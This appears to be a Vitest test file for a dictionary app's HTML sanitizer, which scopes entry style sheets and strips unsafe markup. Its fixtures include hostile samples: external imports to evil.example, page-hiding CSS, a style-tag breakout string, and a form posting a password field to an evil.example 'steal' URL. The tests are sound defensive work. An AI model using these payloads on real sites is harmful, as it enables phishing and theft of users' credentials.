// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { scopeSelector, scopeStyleSheet, splitSelectors } from './entryStyles'
import { sanitizeEntryHtml } from './sanitize'

function drawn(markup: string, scope: string | null): HTMLElement {
  const host = document.createElement('div')
  host.innerHTML = sanitizeEntryHtml(markup, scope)
  return host
}

const sheetOf = (host: HTMLElement) => host.querySelector('style')?.textContent ?? null

describe('sanitizeEntryHtml', () => {
  it('scopes every rule of an entry sheet to its block and drops what reaches outside', () => {
    const sheet = drawn(
      `<style>@import url(https://evil.example/x.css);
      body, html > div { display: none }
      * { visibility: hidden }
      .a, b > i::before { color: red; position: fixed !important; z-index: 99999 }
      @media (max-width: 900px) { #app { position: sticky; top: 0 } }
      @font-face { font-family: x; src: url(https://evil.example/f.woff) }
      @keyframes spin { to { transform: rotate(1turn) } }
      body + div, html ~ p { display: none }
      </style><p class="a">x</p>`,
      'd7',
    ).querySelector('style')!.textContent
    const scope = scopeSelector('d7')
    expect(sheet).not.toMatch(/@import|@font-face|@keyframes|fixed|sticky|evil/)
    // Each selector starts at the scope element.
    const selectors = [...sheet.matchAll(/([^{}]+)\{/g)]
      .map((m) => m[1]!.trim())
      .filter((list) => !list.startsWith('@'))
      .flatMap(splitSelectors)
    expect(selectors.length).toBeGreaterThanOrEqual(6)
    for (const selector of selectors) expect(selector.startsWith(scope)).toBe(true)
    expect(selectors).toContain(scope)
    expect(selectors).toContain(`${scope} > div`)
    expect(selectors).toContain(`${scope} b > i::before`)
    // A sibling of the document's root would be a sibling of the block: such rules go.
    expect(sheet).not.toMatch(/[+~]/)
    expect(sheet).toContain('@media (max-width: 900px)')
    expect(sheet).toContain('z-index: 99999')
  })

  it('writes a sheet that cannot close its style element', () => {
    const text = scopeStyleSheet(String.raw`.a::after { content: "\3c /style><img src=x>" }`, 'd1')
    expect(text).toContain('content:')
    expect(text).not.toContain('<')
  })

  it('removes the sheets of markup drawn without a block (search rows)', () => {
    expect(sheetOf(drawn('<style>body { display: none }</style><b>casa</b>', null))).toBeNull()
  })

  it('keeps every element in the flow of its block and makes forms inert', () => {
    const host = drawn(
      `<div style="position: fixed; inset: 0; color: red" data-dizio-scope="d0">
        <form action="https://evil.example/steal" method="post">
          <input name="password" form="login" autofocus><button formaction="https://evil.example">发送</button>
        </form>
        <div popover id="p">over</div><button popovertarget="p">p</button><dialog open>d</dialog>
      </div>`,
      'd2',
    )
    const block = host.firstElementChild as HTMLElement
    expect(block.style.position).toBe('')
    expect(block.style.color).toBe('red')
    expect(host.querySelector('[data-dizio-scope]')).toBeNull()
    expect(host.querySelector('form, dialog, [form], [formaction], [autofocus]')).toBeNull()
    expect(host.querySelector('[popover], [popovertarget]')).toBeNull()
    expect(host.querySelector('input[name="password"]')).not.toBeNull()
  })

  it('keeps entry and sound links, classes and data attributes', () => {
    const host = drawn(
      '<a class="x" data-k="1" href="entry://casa">casa</a><a href="sound://casa.mp3">♪</a>',
      'd3',
    )
    expect(host.querySelector('a.x[data-k="1"][href="entry://casa"]')).not.toBeNull()
    expect(host.querySelector('a[href="sound://casa.mp3"]')).not.toBeNull()
  })
})
